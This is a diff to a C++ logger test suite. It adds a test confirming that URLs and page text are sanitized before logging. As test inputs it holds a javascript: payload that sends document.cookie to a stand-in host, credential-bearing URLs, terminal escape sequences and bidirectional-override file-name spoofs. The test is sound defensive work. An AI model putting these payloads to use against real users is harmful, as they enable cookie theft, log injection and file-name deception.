@@ -2,6 +2,7 @@
 
 #include <sys/stat.h>
 
+#include <algorithm>
 #include <fstream>
 #include <regex>
 #include <set>
@@ -11,6 +12,7 @@
 
 #include "Anvelle/LogCapture.h"
 #include "Cindral/LoggerWin32.h"
+#include "os/LoggableUrl.h"
 #include "support/TempProductRoot.h"
 #include "tests/support/FileText.h"
 
@@ -84,6 +86,57 @@ TEST(LoggerWin32, OutsideTextWithLineBreaksStaysOneLine) {
 }  // namespace
 
 namespace {
+// What pages and servers give (addresses, console text, a realm, a title, a file name) goes
+// into the file only in the log's forms: an address as os::LoggableUrl gives it, any text
+// escaped. Whatever a row carries, the file holds none of it raw: no password of a user part,
+// no javascript: code, no control character or bidirectional override, no byte of no UTF-8.
+TEST(LoggerWin32, NoAddressOrTextAPageGivesReachesTheFileRaw) {
+    const struct {
+        std::string given;
+        bool address;
+        std::string raw;  // what must not be in the file
+    } rows[] = {
+        {"http://nurse:s3cret@127.0.0.1:8080/chart?patient=7", true, "s3cret"},
+        {"https:\\\\nurse:s3cret@vixa/app", true, "s3cret"},
+        {"javascript:fetch('//x/?'+document.cookie)", true, "cookie"},
+        {" java\tscript:alert('s3cret')", true, "s3cret"},
+        {"https://vixa/\x1b[2J\xC2\x9B"
+         "31m\xE2\x80\xAE",
+         true, "\x1b"},
+        {"realm \xC2\x9B"
+         "31m",
+         false, "\xC2\x9B"},
+        {"title \xE2\x80\xAE"
+         "fdp.exe",
+         false, "\xE2\x80\xAE"},
+        {"file \xE2\x81\xA6name\xE2\x81\xA9.pdf", false, "\xE2\x81\xA6"},
+        {"console \x1b]0;title\x07 \x1b[31m", false, "\x1b"},
+        {"stray \x9b"
+         "31m",
+         false, "\x9b"},
+    };
+    TempProductRoot root;
+    std::filesystem::path path;
+    {
+        LoggerWin32 logger("Wardmere");
+        path = logger.GetLogFilePath();
+        for (const auto& row : rows)
+            QX_LOG("Given: %s",
+                   row.address ? os::LoggableUrl(row.given).c_str() : row.given.c_str());
+    }
+    const std::string log = testing_support::ReadFile(path);
+    for (const auto& row : rows) EXPECT_EQ(log.find(row.raw), std::string::npos) << row.given;
+    EXPECT_NE(log.find("Given: http://127.0.0.1:8080/chart\n"), std::string::npos) << log;
+    EXPECT_NE(log.find("Given: javascript:\n"), std::string::npos) << log;
+    EXPECT_NE(log.find("Given: realm \\u009b31m\n"), std::string::npos) << log;
+    EXPECT_NE(log.find("Given: title \\u202efdp.exe\n"), std::string::npos) << log;
+    // One line a row, and nothing in them but printable text and UTF-8 of no display control.
+    EXPECT_EQ(std::count(log.begin(), log.end(), '\n'), static_cast<long>(std::size(rows)));
+    std::istringstream lines(log);
+    for (std::string line; std::getline(lines, line);)
+        EXPECT_EQ(Anvelle::EscapeControlCharacters(line), line);
+}
+
 // Every kept line of a writer, by its number: the kept ones must be its last lines (all of them
 // when `all`), none missing in between (a line lost or split at a turn of the file shows as a
 // gap). A writer that finished early may have no line left when old files were dropped.
